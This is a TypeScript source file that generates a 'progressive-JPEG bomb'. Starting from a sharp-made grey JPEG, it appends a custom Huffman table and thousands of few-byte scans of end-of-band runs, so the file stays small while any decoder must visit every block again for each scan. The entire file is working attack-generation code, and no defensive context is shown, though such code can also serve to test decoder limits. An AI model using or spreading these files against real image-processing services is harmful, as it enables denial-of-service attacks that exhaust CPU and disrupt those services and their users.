// A progressive-JPEG bomb: a valid JPEG whose scan count, not its size, makes it slow to decode.
// Each scan added here codes one coefficient of the luma again, to full precision, as "nothing
// left in any block" (end-of-band runs), so it is a few bytes long, changes no pixel, and still
// makes the decoder visit every block of the image once more.
import sharp from 'sharp';

const LONGEST_RUN = 32_767;
/** EOB0 to EOB14: a run of 2^r (plus r more bits) empty blocks. */
const RUN_SYMBOLS = 15;

/** The bits as entropy-coded bytes: padded with ones, every 0xFF followed by 0x00. */
function codedBytes(bits: string): Buffer {
  const padded = bits.padEnd(Math.ceil(bits.length / 8) * 8, '1');
  const bytes: number[] = [];
  for (let i = 0; i < padded.length; i += 8) {
    const byte = parseInt(padded.slice(i, i + 8), 2);
    bytes.push(...(byte === 0xff ? [0xff, 0x00] : [byte]));
  }
  return Buffer.from(bytes);
}

function segment(marker: number, body: Buffer): Buffer {
  const head = Buffer.from([0xff, marker, 0, 0]);
  head.writeUInt16BE(body.length + 2, 2);
  return Buffer.concat([head, body]);
}

/** A `side` × `side` grey progressive JPEG with `extraScans` scans more than sharp writes. */
export async function progressiveBomb(side: number, extraScans: number): Promise<Buffer> {
  const base = await sharp({
    create: { width: side, height: side, channels: 3, background: '#808080' },
  })
    .jpeg({ progressive: true, quality: 80 })
    .toBuffer();
  const end = base.length - 2;
  // An AC table (class 1, number 3) of the run symbols 0x00, 0x10, … 0xE0, each coded in four
  // bits as its own r.
  const lengths = Buffer.alloc(16);
  lengths[3] = RUN_SYMBOLS;
  const symbols = Buffer.from(Array.from({ length: RUN_SYMBOLS }, (_, r) => r << 4));
  const table = segment(0xc4, Buffer.concat([Buffer.from([0x13]), lengths, symbols]));
  const blocks = Math.ceil(side / 8) ** 2;
  let bits = '';
  for (let left = blocks; left > 0; left -= Math.min(left, LONGEST_RUN)) {
    const run = Math.min(left, LONGEST_RUN);
    const r = Math.floor(Math.log2(run));
    const extra = r === 0 ? '' : (run - 2 ** r).toString(2).padStart(r, '0');
    bits += r.toString(2).padStart(4, '0') + extra;
  }
  // Component 1 (luma) alone, coefficient 63 to 63, first scan, no point transform.
  const scan = Buffer.concat([
    segment(0xda, Buffer.from([1, 1, 0x03, 63, 63, 0x00])),
    codedBytes(bits),
  ]);
  return Buffer.concat([
    base.subarray(0, end),
    table,
    ...Array.from({ length: extraScans }, () => scan),
    base.subarray(end),
  ]);
}
